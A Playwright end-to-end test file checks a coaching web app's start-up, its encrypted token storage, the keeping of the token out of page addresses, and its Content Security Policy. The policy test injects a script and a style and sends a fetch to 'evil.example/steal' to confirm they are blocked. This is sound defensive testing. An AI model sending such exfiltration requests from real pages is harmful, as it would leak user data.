import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { DEMO_AGENCY_ID, DEMO_TOKEN, DEMO_USER_ID } from '../standin/seed/demoCoach.ts';
import { TANG_TOKEN, TANG_USER_ID } from '../standin/seed/seed.ts';
import { formatDay } from '../standin/state/time.ts';
import { harnessForFile } from './support/harness.ts';
import { fragmentOf, hostCalls, PHONE } from './support/module.ts';
import { TEACHING_TODAY_CARD } from './support/navigate.ts';
import { screenshot, SCREENSHOT_DIR } from './support/screenshot.ts';
import { dumpStorage, indexedDbEntries, localValue, type StorageDump } from './support/storage.ts';

const harness = harnessForFile();

/** Polls the page's storage until the three plain keys are written, then answers the dump. */
async function storedKeys(page: Parameters<typeof dumpStorage>[0]): Promise<StorageDump> {
  let dump: StorageDump | undefined;
  await expect
    .poll(async () => {
      dump = await dumpStorage(page);
      return ['module', 'userid', 'agencyid'].every((key) => localValue(dump!, key) !== undefined) && indexedDbEntries(dump, 'token').length > 0;
    })
    .toBe(true);
  return dump!;
}

describe('start-up in the browser', () => {
  it('with module "train" mounts the router and keeps the four keys, the token only encrypted', async () => {
    const token = DEMO_TOKEN;
    const { page, errors, requestedUrls } = await harness.open({
      module: 'train',
      token,
      userid: String(DEMO_USER_ID),
      agencyid: String(DEMO_AGENCY_ID),
    });

    await page.getByTestId('app-router').waitFor();
    const dump = await storedKeys(page);

    expect(localValue(dump, 'module')).toBe('train');
    expect(localValue(dump, 'userid')).toBe(String(DEMO_USER_ID));
    expect(localValue(dump, 'agencyid')).toBe(String(DEMO_AGENCY_ID));
    expect(dump.localStorage.token).toBeUndefined();
    // The token lies in IndexedDB as ciphertext, under a key the page cannot read out.
    expect(JSON.stringify(dump)).not.toContain(token);
    const keys = dump.indexedDB.flatMap((store) => store.entries.map((entry) => entry.value));
    expect(keys).toContainEqual({ $cryptoKey: expect.objectContaining({ extractable: false, algorithm: 'AES-GCM' }) });

    expect(requestedUrls.length).toBeGreaterThan(0);
    expect(requestedUrls.filter((url) => url.includes(token))).toEqual([]);
    // Read once, the token is gone from the address bar and the history entry.
    expect(await page.evaluate(() => window.location.href)).not.toContain(token);
    expect(await hostCalls(page)).toEqual([]);
    expect(errors).toEqual([]);
    await screenshot(page, 'startup-train');
  });

  it('with another module shows an empty view and still keeps the keys', async () => {
    const { page, errors } = await harness.open({ module: 'other' });

    const dump = await storedKeys(page);

    expect(localValue(dump, 'module')).toBe('other');
    expect(localValue(dump, 'userid')).toBe('');
    expect(localValue(dump, 'agencyid')).toBe('');
    expect(await page.getByTestId('app-router').count()).toBe(0);
    expect((await page.locator('#root').innerText()).trim()).toBe('');
    expect(errors).toEqual([]);
  });

  it('with an empty fragment starts the demo coach', async () => {
    const { page } = await harness.open();

    await page.getByTestId('app-router').waitFor();
    const dump = await storedKeys(page);

    expect(localValue(dump, 'module')).toBe('train');
    expect(localValue(dump, 'userid')).toBe(String(DEMO_USER_ID));
    expect(JSON.stringify(dump)).not.toContain(DEMO_TOKEN);
  });

  it('popToNative is recorded and the page says the module was closed', async () => {
    const { page } = await harness.open({ module: 'train', token: DEMO_TOKEN });
    await page.getByTestId('app-router').waitFor();

    await page.evaluate(() => window.vessantoHost?.popToNative());

    await expect.poll(() => page.getByTestId('module-closed').textContent()).toBe('模块已关闭');
    expect(await hostCalls(page)).toEqual([{ name: 'popToNative', args: [] }]);
    expect(await page.getByTestId('app-router').count()).toBe(0);
  });

  it('hands the token over without it ever being the address of the page the module runs in, and a reload keeps the coach', async () => {
    const { page, errors } = await harness.open(demoCoach);
    await todaysCard(page, TEACHING_TODAY_CARD).waitFor();
    expect(await addresses(page)).toEqual([expect.not.stringContaining(DEMO_TOKEN), expect.not.stringContaining(DEMO_TOKEN)]);

    await page.reload();
    // Signed in still: the week came from the service.
    await todaysCard(page, TEACHING_TODAY_CARD).waitFor();
    expect(await addresses(page)).toEqual([expect.not.stringContaining(DEMO_TOKEN), expect.not.stringContaining(DEMO_TOKEN)]);
    expect(await page.evaluate(() => (performance.getEntriesByType('navigation')[0] as PerformanceNavigationTiming).type)).toBe('reload');
    expect(errors).toEqual([]);
  });

  it('a fragment with a new token replaces the kept one, also after a reload', async () => {
    const { context } = await harness.open(demoCoach);
    const page = await context.newPage();
    await page.goto(`${harness.standin.urls.web}/#${fragmentOf({ module: 'train', token: TANG_TOKEN, userid: String(TANG_USER_ID), agencyid: String(DEMO_AGENCY_ID) })}`);
    // Tang assists in Zhou's class, which the demo coach does not teach.
    await todaysCard(page, TANGS_CARD).waitFor();
    await page.reload();
    await todaysCard(page, TANGS_CARD).waitFor();
    expect(await todaysCard(page, TEACHING_TODAY_CARD).count()).toBe(0);
    expect(await addresses(page)).toEqual([expect.not.stringContaining(TANG_TOKEN), expect.not.stringContaining(TANG_TOKEN)]);
  });
});

describe('the page before the module runs', () => {
  it('draws its own loading state while the code of the module is on its way, and the module replaces it', async () => {
    const context = await harness.browser.newContext(PHONE);
    const page = await context.newPage();
    // Hold the module's scripts until the page has been looked at.
    let release: () => void = () => undefined;
    const released = new Promise<void>((resolve) => (release = resolve));
    await page.route('**/assets/*.js', async (route) => {
      await released;
      await route.continue();
    });
    // The module's scripts hold DOMContentLoaded back: the page is looked at as it streams in.
    await page.goto(`${harness.standin.urls.web}/`, { waitUntil: 'commit' });

    const loading = page.getByTestId('pageLoading');
    await expect.poll(async () => (await loading.boundingBox())?.height ?? 0).toBeGreaterThan(0);
    expect(await page.getByRole('status').textContent()).toBe('加载中…');
    // Not `screenshot()`: it waits for animations to end, and the spinner turns until replaced.
    await page.screenshot({ path: `${SCREENSHOT_DIR}/page-loading.png`, animations: 'disabled' });

    release();
    await page.getByTestId('app-router').waitFor();
    expect(await loading.count()).toBe(0);
  });

  it('opens connections to the training service and the image host before the module asks', async () => {
    const { page } = await harness.open();
    const early = await page.evaluate(() =>
      Array.from(document.querySelectorAll<HTMLLinkElement>('link[rel="preconnect"]'), (link) => [link.href, link.getAttribute('crossorigin')]),
    );
    const origin = (url: string) => `${new URL(url).origin}/`;
    // The services are fetched without credentials, pictures with them: each on its own connection.
    expect(early).toEqual([
      [origin(harness.standin.urls.train), 'anonymous'],
      [origin(harness.standin.urls.image), null],
    ]);
  });
});

const demoCoach = { module: 'train', token: DEMO_TOKEN, userid: String(DEMO_USER_ID), agencyid: String(DEMO_AGENCY_ID) };

/** Today's card of class 216 on the home screen of Tang, its assistant coach. */
const TANGS_CARD = '成人羽毛球提高班【青禾体育培训中心】【助教】';

const todaysCard = (page: Page, title: string) => page.getByTestId(`dayPage-${formatDay(harness.standin.state.today)}`).getByText(title);

/** The page's address and the address it was loaded under, which it keeps for its whole life. */
const addresses = (page: Page): Promise<string[]> =>
  page.evaluate(() => [window.location.href, performance.getEntriesByType('navigation')[0].name]);

describe("the page's policy", () => {
  it('blocks and reports a script, a style and a request the page did not bring', async () => {
    const { page } = await harness.open();
    await page.getByTestId('app-router').waitFor();
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true;';
      document.head.append(script);
      const style = document.createElement('style');
      style.textContent = 'body { display: none; }';
      document.head.append(style);
      const request = await fetch('http://evil.example/steal').then(
        () => 'sent',
        () => 'blocked',
      );
      return { ran: 'injected' in window, styled: getComputedStyle(document.body).display, request };
    });
    expect(outcome).toEqual({ ran: false, styled: 'flex', request: 'blocked' });
    await expect.poll(() => harness.violations.map((violation) => violation.directive).sort()).toEqual(['connect-src', 'script-src-elem', 'style-src-elem']);
    // Provoked here on purpose: the harness fails any other test that trips the policy.
    harness.violations.length = 0;
  });
});
